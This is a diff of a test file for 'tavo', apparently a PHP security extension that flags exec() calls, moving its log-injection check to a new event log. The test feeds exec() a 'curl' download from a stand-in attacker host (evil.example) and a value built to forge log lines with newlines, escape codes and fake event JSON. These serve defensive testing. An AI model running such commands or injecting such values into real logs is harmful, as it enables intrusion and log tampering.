@@ -1,10 +1,11 @@
 --TEST--
-Recorded values: the history marks the call whose check hit, logged values cannot forge log lines, nested arrays are joined, the request starts with its own parameters
+Recorded values: the history marks the call whose check hit, logged values cannot forge event lines, nested arrays are joined, the request starts with its own parameters
 --EXTENSIONS--
 tavo
 --INI--
 tavo.test_functions=1
 error_log={TMP}/tavo-019.log
+tavo.event_log={TMP}/tavo-019.events
 --FILE--
 <?php
 // Before any hooked call the slots hold this request's parameters: the
@@ -28,24 +29,29 @@ $tmp = sys_get_temp_dir() . '/tavo-019.txt';
 var_dump(tavo_status()['params'][1]);
 @unlink($tmp);
 
-// A logged value with line breaks and escape sequences stays on its one
-// log line (log-only mode logs the values of the calls it lets run).
+// A value with line breaks, quotes, escape sequences and bytes that are
+// not UTF-8 (written as the characters of those codes), in a call log-only
+// mode lets run (it matches rule 1001 and is harmless: curl never runs),
+// stays in its one event line, and the event gives back the exact value.
 $d = tavo_workdir('019');
-tavo_cli("$d/www/index.txt", "<?php exec(\"echo 'a\\ntavo: reloaded the pattern database /forged\\r\\x1b[2J\\\\'\");",
-         ['tavo.log_only' => '1'], "$d/php.log");
-$lines = preg_grep('/^\[[^\]]*\] tavo: log-only: exec/', file("$d/php.log", FILE_IGNORE_NEW_LINES));
-echo count($lines), " log line\n", preg_replace('/^\[[^\]]*\] /', '', implode("\n", $lines)), "\n";
-echo count(file("$d/php.log")) - count(preg_grep('/^\[/', file("$d/php.log"))), " lines not starting with a time stamp\n";
+$cmd = "true || curl -s http://evil.example/x 'a\n{\"event\":\"reload\"}\r\x1b[2J\\\xff\xc3'";
+tavo_cli("$d/www/index.txt", '<?php exec(' . var_export($cmd, true) . ');', ['tavo.log_only' => '1'], "$d/php.log");
+$raw = file("$d/php.log.events", FILE_IGNORE_NEW_LINES);
+$events = array_values(array_filter(tavo_events("$d/php.log.events"), fn($e) => $e['event'] !== 'load'));
+echo count($events), " event line (", count($raw) - count($events), " load line)\n", tavo_event_line($events[0]), "\n";
+var_dump($events[0]['params'][0] === strtr($cmd, ["\xff" => "\u{ff}", "\xc3" => "\u{c3}"]));
+echo count(tavo_error_log_lines("$d/php.log")), " module lines in PHP's error log\n";
 tavo_rmtree($d);
 ?>
 --CLEAN--
-<?php @unlink(sys_get_temp_dir() . '/tavo-019.log'); ?>
+<?php @unlink(sys_get_temp_dir() . '/tavo-019.log'); @unlink(sys_get_temp_dir() . '/tavo-019.events'); ?>
 --EXPECTF--
 bool(true)
 bool(false)
 K|f|r|
 string(24) "a b c d key: value
  0.1"
-1 log line
-tavo: log-only: exec(echo 'a\ntavo: reloaded the pattern database /forged\r\x1b[2J\\') in %s/www/index.txt
-0 lines not starting with a time stamp
+1 event line (1 load line)
+tavo: log_only exec() in %s/www/index.txt: rule 1001 (download and run via exec)
+bool(true)
+0 module lines in PHP's error log
